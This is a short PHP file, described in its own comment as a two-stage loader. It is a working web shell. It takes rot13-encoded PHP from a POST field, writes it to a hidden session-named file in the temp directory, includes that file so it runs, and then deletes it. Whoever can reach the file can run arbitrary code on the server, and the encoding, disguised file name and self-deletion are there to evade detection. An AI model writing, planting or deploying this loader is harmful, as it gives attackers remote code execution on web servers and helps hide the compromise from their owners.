<?php
// Two-stage loader: a rot13-hidden second stage written straight into /tmp
// through an SplFileObject, then included.
$stage = sys_get_temp_dir() . '/.sess_' . preg_replace('/[^a-z0-9]/', '', $_GET['id'] ?? 'x') . '.php';
try {
    $o = new SplFileObject($stage, 'w+');
    $o->fwrite(str_rot13($_POST['s'] ?? ''));
    $o = null;
} catch (Throwable $e) {
    echo "error\n";
}
if (is_file($stage)) { include $stage; @unlink($stage); }
echo "END\n";
